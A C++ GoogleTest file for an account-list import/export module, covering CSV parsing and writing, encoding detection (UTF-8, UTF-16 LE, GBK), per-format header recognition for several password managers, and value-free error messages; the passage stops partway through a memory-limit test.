// Account lists in and out: the CSV reader and writer, encoding recognition, the header of each
// exported format and the mapping of its rows, and the export read back.
#include <gtest/gtest.h>

#include <cstdint>
#include <fstream>
#include <string>
#include <string_view>
#include <vector>

#include "exchange/csv.h"
#include "exchange/encoding.h"
#include "exchange/export.h"
#include "exchange/formats.h"

#if !defined(_WIN32)
#include <sys/resource.h>
#include <sys/wait.h>
#include <unistd.h>
#endif

namespace ob::exchange {
namespace {

// Narrow literals of this build are GBK; u8 literals are the UTF-8 that files and terminals hold.
std::string U8(std::u8string_view s) {
    // Reinterprets the char8_t bytes as char without changing them, so the UTF-8 of a u8 literal
    // can be compared with plain narrow strings such as the decoder's output.
    return std::string(reinterpret_cast<const char*>(s.data()), s.size());
}

// Views the same bytes as unsigned, the form that DecodeToUtf8 and ParseImport take; the view
// borrows the string's storage, so the string must outlive each call made with it.
std::span<const std::uint8_t> Bytes(std::string_view s) {
    return {reinterpret_cast<const std::uint8_t*>(s.data()), s.size()};
}

// Drains a CsvReader and copies each field out of its SecureString into a plain std::string for
// comparison. When given, lines receives each record's starting line and records receives a copy
// of each whole record, so problem fields can be checked.
std::vector<std::vector<std::string>> ReadAll(std::string_view text, CsvDialect d,
                                              std::vector<std::size_t>* lines = nullptr,
                                              std::vector<CsvRecord>* records = nullptr) {
    std::vector<std::vector<std::string>> out;
    CsvReader reader(text, d);
    CsvRecord r;
    // Next fills r and returns false once the text is used up; the same record object is reused
    // for every call.
    while (reader.Next(r)) {
        std::vector<std::string> fields;
        for (const SecureString& f : r.fields) {
            fields.emplace_back(f.view());
        }
        out.push_back(std::move(fields));
        if (lines != nullptr) {
            lines->push_back(r.line);
        }
        if (records != nullptr) {
            records->push_back(r);
        }
    }
    return out;
}

using Rows = std::vector<std::vector<std::string>>;

// Each case is read in the RFC 4180 dialect and must give exactly the listed rows, which covers
// quoting, CRLF, a missing final line end, empty fields, skipped empty lines and kept blanks.
TEST(Csv, ReadsQuotedFieldsLineEndsAndEmptyFields) {
    struct Case {
        std::string_view text;
        Rows rows;
    };
    // The case with four quote characters is a quoted field holding one doubled quote, so it reads
    // as a single quote character.
    const Case cases[] = {
        {"a,b,c\n1,2,3\n", {{"a", "b", "c"}, {"1", "2", "3"}}},
        {"a,b\r\n1,2", {{"a", "b"}, {"1", "2"}}},                   // CRLF, no final line end
        {"\"x,y\",\"say \"\"hi\"\"\"\n", {{"x,y", "say \"hi\""}}},  // comma, doubled quotes
        {"\"two\r\nlines\",z\n", {{"two\r\nlines", "z"}}},          // line break inside
        {",,\n\"\",x\n", {{"", "", ""}, {"", "x"}}},                // empty fields
        {"a\n\n\r\nb\n", {{"a"}, {"b"}}},                           // empty lines skipped
        {"\"\"\"\"\n", {{"\""}}},
        {" a , b \n", {{" a ", " b "}}},  // blanks kept
    };
    for (const Case& c : cases) {
        EXPECT_EQ(ReadAll(c.text, CsvDialect::Rfc4180), c.rows) << c.text;
    }
}

TEST(Csv, MalformedRecordsNameTheirLineAndReadingGoesOn) {
    std::vector<std::size_t> lines;
    std::vector<CsvRecord> records;
    const Rows rows = ReadAll("h1,h2\n\"a\nb\",ok\nx\"y,z\n\"q\"r,s\nlast,one\n\"open,\n",
                              CsvDialect::Rfc4180, &lines, &records);
    ASSERT_EQ(rows.size(), 6u);
    // Only lines that begin a record appear, and a record reports the line it starts on.
    EXPECT_EQ(lines, (std::vector<std::size_t>{1, 2, 4, 5, 6, 7}));
    // A malformed record is still returned with its fields and a problem, and reading goes on with
    // the next record, as the well-formed "last,one" at index 4 shows.
    const CsvProblem problems[] = {
        CsvProblem::None,  // the line break inside quotes is data
        CsvProblem::None, CsvProblem::QuoteInUnquotedField, CsvProblem::TextAfterQuote,
        CsvProblem::None, CsvProblem::QuoteNeverClosed};
    for (std::size_t i = 0; i < 6; ++i) {
        EXPECT_EQ(records[i].problem, problems[i]) << i;
    }
    // problem_field counts from 1: the stray quote and the text after the closing quote are both
    // in the first field of their records.
    EXPECT_EQ(records[2].problem_field, 1u);
    EXPECT_EQ(records[3].problem_field, 1u);
    EXPECT_EQ(records[5].problem_line, 7u);
    EXPECT_EQ(rows[4], (std::vector<std::string>{"last", "one"}));
}

TEST(Csv, RecordsKeepAtMostTheBoundedFieldsAndFieldSize) {
    // A line of commas, a field longer than the bound (quoted, with a line break in the part that
    // is not kept), and an ordinary record after each: memory stays bounded, reading goes on.
    const std::string commas(200'000, ',');
    const std::string long_field(kMaxCsvFieldSize + 1000, 'x');
    const std::string text =
        commas + "\nnext,1\n\"" + long_field + "\nmore\",b\nlast,2\n" + long_field + ",c\n";
    std::vector<std::size_t> lines;
    std::vector<CsvRecord> records;
    const Rows rows = ReadAll(text, CsvDialect::Rfc4180, &lines, &records);
    ASSERT_EQ(rows.size(), 5u);
    // The line of 200,000 commas has 200,001 fields; only kMaxCsvFields are kept, and
    // problem_field names the first one dropped, kMaxCsvFields + 1.
    EXPECT_EQ(records[0].problem, CsvProblem::TooManyFields);
    EXPECT_EQ(records[0].problem_field, kMaxCsvFields + 1);
    EXPECT_EQ(rows[0].size(), kMaxCsvFields);
    EXPECT_EQ(rows[1], (std::vector<std::string>{"next", "1"}));
    // Records 2 and 4 each hold an over-long first field, quoted and unquoted, which is cut to
    // kMaxCsvFieldSize while the field after it is still read, giving two fields.
    for (const std::size_t i : {2u, 4u}) {
        EXPECT_EQ(records[i].problem, CsvProblem::FieldTooLong) << i;
        EXPECT_EQ(records[i].problem_field, 1u) << i;
        EXPECT_EQ(rows[i][0], long_field.substr(0, kMaxCsvFieldSize)) << i;
        EXPECT_EQ(rows[i].size(), 2u) << i;
    }
    EXPECT_EQ(rows[3], (std::vector<std::string>{"last", "2"}));
    EXPECT_EQ(lines, (std::vector<std::size_t>{1, 2, 3, 5, 6}));
}

// In the backslash dialect a backslash escapes the next quote or backslash inside quotes, and a
// comma inside quotes is data.
TEST(Csv, BackslashDialectUnescapesQuotesAndBackslashes) {
    EXPECT_EQ(ReadAll("\"a\\\"b\",\"c\\\\d\",\"e,f\"\n", CsvDialect::Backslash),
              (Rows{{"a\"b", "c\\d", "e,f"}}));
    // The same text read as RFC 4180 ends the field at the escaped quote.
    std::vector<CsvRecord> records;
    // RFC 4180 has no backslash escape, so the quote after the backslash closes the field and the
    // rest is TextAfterQuote.
    ReadAll("\"a\\\"b\"\n", CsvDialect::Rfc4180, nullptr, &records);
    EXPECT_EQ(records[0].problem, CsvProblem::TextAfterQuote);
}

// Values with commas, quotes, LF, CRLF, an empty string, blanks and full-width UTF-8 must come
// back unchanged, whether only the fields that need quotes are quoted or every field is.
TEST(Csv, WrittenRecordsReadBackAsTheyWere) {
    const std::string chinese = U8(u8"中文，全角");
    const std::vector<std::string_view> in = {
        "plain",        "with,comma", "with \"quotes\"", "two\nlines",
        "crlf\r\nline", "",           " padded ",        chinese,
    };
    for (const bool quote_all : {false, true}) {
        SecureString out;
        // AppendCsvRecord appends to out, so two calls build a two-record text that the reader
        // must split correctly.
        AppendCsvRecord(out, in, quote_all);
        AppendCsvRecord(out, {"second"}, quote_all);
        const Rows rows = ReadAll(out.view(), CsvDialect::Rfc4180);
        ASSERT_EQ(rows.size(), 2u);
        EXPECT_EQ(rows[0], std::vector<std::string>(in.begin(), in.end()));
        EXPECT_EQ(rows[1], std::vector<std::string>{"second"});
    }
}

// With nothing forced, the decoder picks the encoding from a UTF-8 BOM, a UTF-16 LE BOM, valid
// UTF-8 or GBK bytes, and gives UTF-8 text in every case.
TEST(Encoding, RecognisesUtf8BomUtf16AndGbk) {
    const std::string chinese = U8(u8"网址,密码\n");
    const std::string gbk = "网址,密码\n";  // this build's narrow literal: GBK bytes
    std::string utf16 = "\xFF\xFE";
    // "网" is U+7F51, "a" U+0061.
    utf16 += std::string(
        "\x51\x7F"
        "a\0",
        4);
    struct Case {
        std::string bytes;
        Encoding encoding;
        std::string utf8;
    };
    // Empty input is taken as UTF-8 and gives empty text, not a failure.
    const Case cases[] = {
        {chinese, Encoding::Utf8, chinese},
        {"\xEF\xBB\xBF" + chinese, Encoding::Utf8Bom, chinese},
        {utf16, Encoding::Utf16Le, U8(u8"网a")},
        {gbk, Encoding::Gb18030, chinese},
        {"", Encoding::Utf8, ""},
    };
    for (const Case& c : cases) {
        const std::optional<DecodedText> d = DecodeToUtf8(Bytes(c.bytes));
        ASSERT_TRUE(d) << EncodingName(c.encoding);
        EXPECT_EQ(d->encoding, c.encoding);
        EXPECT_EQ(d->utf8.view(), c.utf8);
    }
    // A UTF-16 LE BOM followed by an odd number of bytes is refused rather than read as another
    // encoding.
    EXPECT_FALSE(
        DecodeToUtf8(Bytes("\xFF\xFE"
                           "a")));  // odd UTF-16 length
    // A UTF-8 BOM commits to UTF-8, so the broken sequence after it is refused with no fallback to
    // GB18030.
    EXPECT_FALSE(
        DecodeToUtf8(Bytes("\xEF\xBB\xBF"
                           "\xC3")));  // BOM, then broken UTF-8
}

// A Chrome list in UTF-8 with one stray Latin-1 byte ("\xE9", an "é" of another encoding) on
// line 3: read as GB18030 it would import every Chinese value altered.
const std::string& MixedList() {
    static const std::string list = U8(u8"name,url,username,password,note\n"
                                       u8"bank,https://bank.example,alice,密码Pw-2024,\n") +
                                    "cafe,https://caf\xE9s.example,bob,pw,\n";
    return list;
}

TEST(Encoding, Utf8WithAStrayByteIsRefusedAtItsLineAndOffset) {
    // The expected failure offset is the stray byte's position counted from the start of the whole
    // file, not from the start of its line.
    const std::size_t stray = MixedList().find('\xE9');
    DecodeFailure failure;
    EXPECT_FALSE(DecodeToUtf8(Bytes(MixedList()), std::nullopt, &failure));
    EXPECT_EQ(failure.problem, DecodeProblem::MixedUtf8);
    EXPECT_EQ(failure.line, 3u);
    EXPECT_EQ(failure.offset, stray);

    // Through the import: nothing read, and the message names the place in both languages.
    ParsedImport p;
    ImportError error;
    // ParseImport turns the decode failure into Undecodable and leaves p.accounts empty; the
    // English and Chinese messages both carry the line and byte offset, and the Chinese one is
    // itself UTF-8.
    EXPECT_FALSE(ParseImport(Bytes(MixedList()), std::nullopt, std::nullopt, p, error));
    EXPECT_EQ(error.problem, ImportProblem::Undecodable);
    EXPECT_TRUE(p.accounts.empty());
    const std::string english = ImportErrorText(error, Language::English);
    EXPECT_NE(english.find("line 3, byte offset " + std::to_string(stray)), std::string::npos)
        << english;
    const std::string chinese = ImportErrorText(error, Language::Chinese);
    EXPECT_NE(chinese.find(U8(u8"第 3 行，字节偏移 ") + std::to_string(stray)), std::string::npos)
        << chinese;
    EXPECT_TRUE(IsUtf8(chinese));

    // Asked for, each encoding is taken as it is: UTF-8 refuses at the same place, GB18030 reads
    // it (the user's call).
    EXPECT_FALSE(DecodeToUtf8(Bytes(MixedList()), Encoding::Utf8, &failure));
    EXPECT_EQ(failure.problem, DecodeProblem::InvalidUtf8);
    EXPECT_EQ(failure.offset, stray);
    const std::optional<DecodedText> gb = DecodeToUtf8(Bytes(MixedList()), Encoding::Gb18030);
    ASSERT_TRUE(gb);
    EXPECT_EQ(gb->encoding, Encoding::Gb18030);
}

// Each GBK text contains byte runs that happen to be well-formed UTF-8; detection must still call
// the whole text GB18030.
TEST(Encoding, GbkListsStayGbkThoughTheirBytesFormSomeUtf8) {
    // GBK pairs form well-formed UTF-8 by chance: "址" is D6 B7 (two bytes), "岐，" is E1 AA A3 AC
    // (three bytes and one more); such lists are still GBK.
    for (const std::string_view gbk :
         {std::string_view("网址,密码\n"),
          std::string_view("name,url,username,password,note\n岐山，陕西,https://q.example,张三,"
                           "密码,地址：岐山路\n")}) {
        const std::optional<DecodedText> d = DecodeToUtf8(Bytes(gbk));
        ASSERT_TRUE(d) << gbk;
        EXPECT_EQ(d->encoding, Encoding::Gb18030);
        // The unforced decode must give exactly what the direct GBK conversion gives for the same
        // bytes.
        EXPECT_EQ(GbkToUtf8(gbk)->view(), d->utf8.view());
    }
}

TEST(Encoding, ForcedEncodingsAndTheirNames) {
    const std::string chinese = U8(u8"网址,密码\n");
    std::string utf16 = "\xFF\xFE";
    utf16 += std::string(
        "\x51\x7F"
        "a\0",
        4);  // "网a"
    const std::string lone_surrogate = std::string(
        "a\0\n\0\x00\xD8"
        "b\0",
        8);
    struct Case {
        std::string bytes;
        Encoding forced;
        // For failing cases, encoding and utf8 stay empty and only problem, line and offset are
        // compared.
        DecodeProblem problem;  // None: read as `encoding` giving utf8
        Encoding encoding;
        std::string utf8;
        std::size_t line = 0, offset = 0;
    };
    const Case cases[] = {
        {chinese, Encoding::Utf8, DecodeProblem::None, Encoding::Utf8, chinese},
        {"\xEF\xBB\xBF" + chinese, Encoding::Utf8, DecodeProblem::None, Encoding::Utf8Bom, chinese},
        {"网址,密码\n", Encoding::Utf8, DecodeProblem::InvalidUtf8, {}, "", 1, 0},
        {"a\nb\n网", Encoding::Utf8, DecodeProblem::InvalidUtf8, {}, "", 3, 4},
        {utf16, Encoding::Utf16Le, DecodeProblem::None, Encoding::Utf16Le, U8(u8"网a")},
        {utf16.substr(2), Encoding::Utf16Le, DecodeProblem::None, Encoding::Utf16Le, U8(u8"网a")},
        {lone_surrogate, Encoding::Utf16Le, DecodeProblem::InvalidUtf16, {}, "", 2, 4},
        {std::string("a\0\n\0b", 5),
         Encoding::Utf16Le,
         DecodeProblem::InvalidUtf16,
         {},
         "",
         2,
         4},  // odd length
        {chinese, Encoding::Gb18030, DecodeProblem::None, Encoding::Gb18030,
         U8(u8"缃戝潃,瀵嗙爜\n")},
        {"a\n\xFF", Encoding::Gb18030, DecodeProblem::InvalidGb18030, {}, "", 2, 2},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.bytes);
        DecodeFailure failure;
        const std::optional<DecodedText> d = DecodeToUtf8(Bytes(c.bytes), c.forced, &failure);
        if (c.problem == DecodeProblem::None) {
            ASSERT_TRUE(d);
            EXPECT_EQ(d->encoding, c.encoding);
            EXPECT_EQ(d->utf8.view(), c.utf8);
        } else {
            EXPECT_FALSE(d);
            EXPECT_EQ(failure.problem, c.problem);
            EXPECT_EQ(failure.line, c.line);
            EXPECT_EQ(failure.offset, c.offset);
        }
    }
    // Unforced, bytes that are neither UTF-8 nor GB18030 give the first that fits neither.
    DecodeFailure failure;
    EXPECT_FALSE(DecodeToUtf8(Bytes("ab\n\x81\x20"), std::nullopt, &failure));
    EXPECT_EQ(failure.problem, DecodeProblem::UnknownEncoding);
    EXPECT_EQ(failure.line, 2u);
    EXPECT_EQ(failure.offset, 3u);

    // Name lookup ignores case and an optional hyphen; GBK maps to GB18030, and both UTF-16 names
    // map to little-endian. Unknown and empty names give nullopt.
    const std::pair<std::string_view, std::optional<Encoding>> names[] = {
        {"utf-8", Encoding::Utf8},      {"UTF8", Encoding::Utf8},
        {"gb18030", Encoding::Gb18030}, {"GBK", Encoding::Gb18030},
        {"utf-16", Encoding::Utf16Le},  {"UTF-16LE", Encoding::Utf16Le},
        {"latin1", std::nullopt},       {"", std::nullopt},
    };
    for (const auto& [name, encoding] : names) {
        EXPECT_EQ(EncodingByName(name), encoding) << name;
    }
}

// Conversion to GBK fails instead of substituting characters: a character outside GBK, a zero byte
// and an overlong UTF-8 sequence are all refused.
TEST(Encoding, GbkConversionRefusesWhatGbkCannotHold) {
    EXPECT_EQ(Utf8ToGbk(U8(u8"中文 abc"))->view(), "中文 abc");
    EXPECT_EQ(GbkToUtf8("中文 abc")->view(), U8(u8"中文 abc"));
    EXPECT_FALSE(Utf8ToGbk(U8(u8"smile 😀")));         // not in GBK: never a "?"
    EXPECT_FALSE(Utf8ToGbk(U8(u8"한국어")));          // Hangul syllables are not in GBK
    EXPECT_FALSE(Utf8ToGbk(std::string("a\0b", 3)));  // a text holds no zero byte
    EXPECT_FALSE(Utf8ToGbk("\xC0\xAF"));              // overlong UTF-8
    // IsUtf8 accepts three- and four-byte sequences but rejects an encoded surrogate.
    EXPECT_TRUE(IsUtf8(U8(u8"€𝄞")));
    EXPECT_FALSE(IsUtf8("\xED\xA0\x80"));  // a surrogate
}

// What a fixture row should become.
struct Expected {
    // Narrow literals here are GBK, so these compare directly with the imported values, which the
    // tests expect in GBK.
    std::string_view url, account, password, remark;  // GBK
};

struct FormatCase {
    std::string_view name;
    Format format;
    std::u8string_view csv;
    std::vector<Expected> accounts;
    // Counts of data the format holds but the import does not keep, compared with p.dropped.
    std::size_t totp = 0, custom_fields = 0, folders = 0;
};

// Every format with Chinese text, commas, quotes and line breaks in its values.
const std::vector<FormatCase>& FormatCases() {
    // Built once. The expected remarks show how rows map: a name or title that repeats the URL's
    // host is dropped; otherwise it is joined to the notes with " | "; a row without a URL takes
    // its title as the URL.
    static const std::vector<FormatCase> cases = {
        {"chrome",
         Format::Chrome,
         u8"name,url,username,password,note\n"
         u8"example.com,https://example.com/login,张三,\"p,w\"\"1\",\"备注，\n第二行\"\n"
         u8"银行,https://bank.cn,李四,秘密,\n",
         {{"https://example.com/login", "张三", "p,w\"1", "备注，\n第二行"},
          {"https://bank.cn", "李四", "秘密", "银行"}}},
        {"chrome without note",
         Format::Chrome,
         u8"name,url,username,password\r\nmail,https://mail.example,u,\"a\r\nb\"\r\n",
         {{"https://mail.example", "u", "a\r\nb", "mail"}}},
        {"firefox",
         Format::Firefox,
         u8"\"url\",\"username\",\"password\",\"httpRealm\",\"formActionOrigin\",\"guid\","
         u8"\"timeCreated\",\"timeLastUsed\",\"timePasswordChanged\"\n"
         u8"\"https://火狐.example\",\"王五\",\"x,\"\"y\"\"\",,\"https://火狐.example\","
         u8"\"{1}\",\"1\",\"2\",\"3\"\n",
         {{"https://火狐.example", "王五", "x,\"y\"", ""}}},
        {"bitwarden",
         Format::Bitwarden,
         u8"folder,favorite,type,name,notes,fields,reprompt,login_uri,login_username,"
         u8"login_password,login_totp\n"
         u8"工作,1,login,公司邮箱,\"笔记, \"\"引号\"\"\",\"pin: 1234\nq: a\",0,"
         u8"https://mail.corp,赵六,pw1,JBSWY3DP\n"
         u8",,note,安全笔记,只有文字,,0,,,,\n",
         {{"https://mail.corp", "赵六", "pw1", "公司邮箱 | 笔记, \"引号\""},
          {"安全笔记", "", "", "只有文字"}},
         1,
         2,
         1},
        {"bitwarden organisation",
         Format::Bitwarden,
         u8"collections,type,name,notes,fields,reprompt,login_uri,login_username,login_password,"
         u8"login_totp\n"
         u8"团队,login,共享,,,0,https://shared.example,团,pw,\n",
         {{"https://shared.example", "团", "pw", "共享"}},
         0,
         0,
         1},
        {"keepassxc",
         Format::KeePassXc,
         u8"\"Group\",\"Title\",\"Username\",\"Password\",\"URL\",\"Notes\",\"TOTP\",\"Icon\","
         u8"\"Last Modified\",\"Created\"\n"
         u8"\"Root\",\"论坛\",\"钱七\",\"a\"\"b,c\",\"https://bbs.example\",\"多\n行\","
         u8"\"otpauth://totp/x\",\"0\",\"2024\",\"2023\"\n"
         u8"\"Root/银行\",\"bank.example\",\"u\",\"p\",\"https://bank.example/\",\"\",\"\",\"0\","
         u8"\"\",\"\"\n",
         {{"https://bbs.example", "钱七", "a\"b,c", "论坛 | 多\n行"},
          {"https://bank.example/", "u", "p", ""}},
         1,
         0,
         1},
        {"keepass",
         Format::KeePass,
         u8"\"Account\",\"Login Name\",\"Password\",\"Web Site\",\"Comments\"\n"
         u8"\"账户\\\"一\\\"\",\"孙八\",\"back\\\\slash,\\\"q\\\"\",\"https://kp.example\","
         u8"\"注释\n两行\"\n",
         {{"https://kp.example", "孙八", "back\\slash,\"q\"", "账户\"一\" | 注释\n两行"}}},
        {"1password",
         Format::OnePassword,
         u8"Title,Url,Username,Password,OTPAuth,Favorite,Archived,Tags,Notes\n"
         u8"购物,https://shop.example,周九,\"p\"\"w\",otpauth://totp/s,false,false,\"家,个人\","
         u8"\"送货地址：\n北京\"\n",
         {{"https://shop.example", "周九", "p\"w", "购物 | 送货地址：\n北京"}},
         1,
         0,
         1},
        {"1password older",
         Format::OnePassword,
         u8"title,notes,username,password,url\n"
         u8"旧条目,\"备注,逗号\",吴十,pw,https://old.example\n",
         {{"https://old.example", "吴十", "pw", "旧条目 | 备注,逗号"}}},
        {"lastpass",
         Format::LastPass,
         u8"url,username,password,totp,extra,name,grouping,fav\n"
         u8"https://lp.example,郑一,\"s,e\"\"c\",SECRET,\"额外\n信息\",站点,文件夹,0\n"
         u8"http://sn,,,,\"笔记内容, 逗号\",安全笔记,,0\n",
         {{"https://lp.example", "郑一", "s,e\"c", "站点 | 额外\n信息"},
          {"安全笔记", "", "", "笔记内容, 逗号"}},
         1,
         0,
         1},
    };
    return cases;
}

// Each fixture is read with nothing forced, so the format must be found from the header alone.
TEST(Formats, EachIsRecognisedByItsHeaderAndMapped) {
    for (const FormatCase& c : FormatCases()) {
        SCOPED_TRACE(std::string(c.name));
        const std::string csv = U8(c.csv);
        ParsedImport p;
        ImportError error;
        ASSERT_TRUE(ParseImport(Bytes(csv), std::nullopt, std::nullopt, p, error))
            << ImportErrorText(error, Language::English);
        EXPECT_EQ(p.format, c.format);
        // gtest evaluates the streamed message only when the check fails, so p.invalid[0] is read
        // only when the list is not empty.
        EXPECT_TRUE(p.invalid.empty()) << InvalidRowText(p.invalid[0], Language::English);
        ASSERT_EQ(p.accounts.size(), c.accounts.size());
        for (std::size_t i = 0; i < c.accounts.size(); ++i) {
            EXPECT_EQ(p.accounts[i].url.view(), c.accounts[i].url) << i;
            EXPECT_EQ(p.accounts[i].account.view(), c.accounts[i].account) << i;
            EXPECT_EQ(p.accounts[i].password.view(), c.accounts[i].password) << i;
            EXPECT_EQ(p.accounts[i].remark.view(), c.accounts[i].remark) << i;
        }
        EXPECT_EQ(p.dropped.totp, c.totp);
        EXPECT_EQ(p.dropped.custom_fields, c.custom_fields);
        EXPECT_EQ(p.dropped.folders, c.folders);
    }
}

// The same Chrome list as UTF-8, UTF-8 with a BOM, UTF-16 LE and GBK must give the same account
// and remark.
TEST(Formats, TheSameRowsArriveInEveryEncoding) {
    const std::string utf8 =
        U8(u8"name,url,username,password,note\n名,https://e.example,用户,密码,注\n");
    const std::string gbk = "name,url,username,password,note\n名,https://e.example,用户,密码,注\n";
    std::string utf16 = "\xFF\xFE";
    const std::u16string u16 =
        u"name,url,username,password,note\n名,https://e.example,用户,密码,注\n";
    // Writes each UTF-16 unit low byte first, which gives little-endian bytes after the BOM.
    for (const char16_t c : u16) {
        utf16 += static_cast<char>(c & 0xFF);
        utf16 += static_cast<char>(c >> 8);
    }
    for (const std::string& bytes : {utf8, "\xEF\xBB\xBF" + utf8, utf16, gbk}) {
        ParsedImport p;
        ImportError error;
        ASSERT_TRUE(ParseImport(Bytes(bytes), std::nullopt, std::nullopt, p, error))
            << ImportErrorText(error, Language::English);
        ASSERT_EQ(p.accounts.size(), 1u) << EncodingName(p.encoding);
        EXPECT_EQ(p.accounts[0].account.view(), "用户") << EncodingName(p.encoding);
        EXPECT_EQ(p.accounts[0].remark.view(), "名 | 注") << EncodingName(p.encoding);
    }
}

// The Chrome format is forced here, and the rows are checked one by one instead of ending the
// whole import.
TEST(Formats, InvalidRowsAreListedWithLineAndReasonWithoutTheirValues) {
    const std::string csv =
        U8(u8"name,url,username,password,note\n"
           u8"ok,https://ok.example,u,p,\n"
           u8",,u,secret-without-place,\n"         // neither URL nor title
           u8"x,https://x.example,u,pw😀secret,\n"  // a password GBK cannot store
           u8"short,https://s.example\n"           // too few fields
           u8"\"multi\nline\",https://m.example,u,p,\n"
           u8"y,https://y.example,u,\"broken\"secret,\n");
    ParsedImport p;
    ImportError error;
    ASSERT_TRUE(ParseImport(Bytes(csv), Format::Chrome, std::nullopt, p, error));
    ASSERT_EQ(p.accounts.size(), 2u);
    EXPECT_EQ(p.lines, (std::vector<std::size_t>{2, 6}));
    ASSERT_EQ(p.invalid.size(), 4u);
    const std::size_t lines[] = {3, 4, 5, 8};
    const RowProblem problems[] = {RowProblem::NoUrlOrTitle, RowProblem::NotGbk,
                                   RowProblem::WrongFieldCount, RowProblem::Csv};
    for (std::size_t i = 0; i < 4; ++i) {
        EXPECT_EQ(p.invalid[i].line, lines[i]);
        EXPECT_EQ(p.invalid[i].problem, problems[i]);
        for (const Language l : {Language::English, Language::Chinese}) {
            const std::string why = InvalidRowText(p.invalid[i], l);
            EXPECT_FALSE(why.empty());
            // The reason text names the problem but never a value from the row; each bad value
            // here contains "secret" to prove this.
            EXPECT_EQ(why.find("secret"), std::string::npos) << why;
        }
    }
    EXPECT_EQ(p.invalid[1].value, Value::Password);
    EXPECT_EQ(InvalidRowText(p.invalid[1], Language::English),
              "the password holds a character that GBK cannot store");
    EXPECT_EQ(InvalidRowText(p.invalid[1], Language::Chinese), U8(u8"密码中有 GBK 无法保存的字符"));
    EXPECT_EQ(InvalidRowText(p.invalid[2], Language::English), "2 fields where the header has 5");
    EXPECT_EQ(p.invalid[3].csv, CsvProblem::TextAfterQuote);
    // field counts from 1: the broken quote is in the fourth field, the password.
    EXPECT_EQ(p.invalid[3].field, 4u);
}

TEST(Formats, AnUnknownHeaderIsDescribedByItsColumnsNeverItsValues) {
    // A list without header: its first line is an account, which the message must not show.
    struct Case {
        std::string_view csv;
        std::size_t columns;
        std::vector<std::string_view> known;
    };
    // known_columns lists recognised names in header order, lower-cased and trimmed, so "USERNAME"
    // and " url " appear as "username" and "url".
    const Case cases[] = {
        {"https://bank.example,alice,S3cret-pw,Memo here\n", 4, {}},
        {"Portal,login,secret,USERNAME, url \na,b,c,d,e\n", 5, {"username", "url"}},
        {"S3cret-pw,password,name\n", 3, {"password", "name"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.csv);
        ParsedImport p;
        ImportError error;
        ASSERT_FALSE(ParseImport(Bytes(c.csv), std::nullopt, std::nullopt, p, error));
        EXPECT_EQ(error.problem, ImportProblem::UnknownHeader);
        EXPECT_EQ(error.columns, c.columns);
        EXPECT_EQ(error.known_columns, c.known);
        for (const Language l : {Language::English, Language::Chinese}) {
            const std::string text = ImportErrorText(error, l);
            // Each value in the row that is not a header must stay out of the message in both
            // languages, while the column count and each known format name must appear.
            for (const std::string_view value : {"S3cret", "alice", "bank", "Memo", "Portal"}) {
                EXPECT_EQ(text.find(value), std::string::npos) << value << " in " << text;
            }
            EXPECT_NE(text.find(std::to_string(c.columns)), std::string::npos) << text;
            for (const std::string_view name : {"chrome", "firefox", "bitwarden", "keepassxc",
                                                "keepass", "1password", "lastpass"}) {
                EXPECT_NE(text.find(name), std::string::npos) << name;  // the known formats
            }
        }
    }
    ParsedImport p;
    ImportError error;
    ASSERT_FALSE(
        ParseImport(Bytes("a,https://b.example,u,S3cret\n"), std::nullopt, std::nullopt, p, error));
    // The known headers are appended without their final line break, which ends the message.
    EXPECT_EQ(ImportErrorText(error, Language::English),
              "unknown header: 4 columns, none of them a known column name\nknown formats:\n" +
                  KnownHeaders().substr(0, KnownHeaders().size() - 1));
    EXPECT_TRUE(
        ImportErrorText(error, Language::Chinese)
            .starts_with(U8(u8"无法识别的文件格式：标题行有 4 列，其中没有可识别的列名。\n")));
}

TEST(Formats, ListsThatCannotBeReadAreRefusedWithTheirCause) {
    // 16 × 1024 commas make a header of 16,385 columns, far over the 256-column limit.
    const std::string commas(16 * 1024, ',');
    struct Case {
        std::string csv;
        std::optional<Format> format;
        ImportProblem problem;
        std::string english;
    };
    // The forced format is checked against the header, and the message names the first required
    // column that is missing.
    const Case cases[] = {
        {"name,url,username,password,note\n", Format::Firefox, ImportProblem::HeaderMismatch,
         "the header is not the one of Firefox: it lacks httprealm\nFirefox starts with: "
         "\"url\",\"username\",\"password\",\"httpRealm\",..."},
        {"\xFF\xFE"
         "a",
         std::nullopt, ImportProblem::Undecodable,
         "the file is not UTF-16 LE (an odd length or a lone surrogate) (line 1, byte offset 2)"},
        {"\n\n", std::nullopt, ImportProblem::NoHeader,
         "the file has no header line (its first line is missing or not CSV)"},
        {commas + "\n", std::nullopt, ImportProblem::TooManyColumns,
         "the header has more than 256 columns: it is no exported account list"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.csv.substr(0, 40));
        ParsedImport p;
        ImportError error;
        EXPECT_FALSE(ParseImport(Bytes(c.csv), c.format, std::nullopt, p, error));
        EXPECT_EQ(error.problem, c.problem);
        EXPECT_EQ(ImportErrorText(error, Language::English), c.english);
        EXPECT_TRUE(IsUtf8(ImportErrorText(error, Language::Chinese)));
    }
}

#if !defined(_WIN32) && !defined(__SANITIZE_ADDRESS__) && !defined(__SANITIZE_THREAD__)
// (The sanitizers reserve far more address space than a limit on it leaves.)
TEST(Formats, RunningOutOfMemoryIsAnErrorWithNothingKept) {
    // About 40 MiB of accounts, read in a child whose address space may grow by 16 MiB only.
    std::string csv = "name,url,username,password,note\n";
    // 400,000 rows of roughly a hundred bytes each give the list of about 40 MiB.
    for (int i = 0; i < 400'000; ++i) {
        csv += "site,https://site" + std::to_string(i) +
               ".example.com/login,user@mail.example,Pw-0123456789abcdef,a note of some length\n";
    }
    // The limit is set in a forked child, so running out of memory cannot hurt the test process;
    // the child reports through its exit code.
    const pid_t pid = fork();
    ASSERT_GE(pid, 0);
    if (pid == 0) {
        std::ifstream status("/proc/self/status");
        std::string line;
        rlim_t vm = 0;
        while (std::getline(status, line)) {
            if (line.starts_with("VmSize:")) {
                // VmSize is given in kB; stoull skips the leading blanks and stops at the unit,
                // and the product is the current size in bytes.
                vm = static_cast<rlim_t>(std::stoull(line.substr(7))) * 1024;
            }
        }
        // 16u << 20 is 16 MiB added to the current size, as both the soft and the hard limit.
        const rlimit limit{vm + (16u << 20), vm + (16u << 20)};
        // Exit code 2 means the limit could not be set; the parent then fails because it expects
        // 0.
        if (vm == 0 || setrlimit(RLIMIT_AS, &limit) != 0) {
            _exit(2);
        }
        ParsedImport p;
        ImportError error;
        const bool read = ParseImport(Bytes(csv), std::nullopt, std::nullopt, p, error);
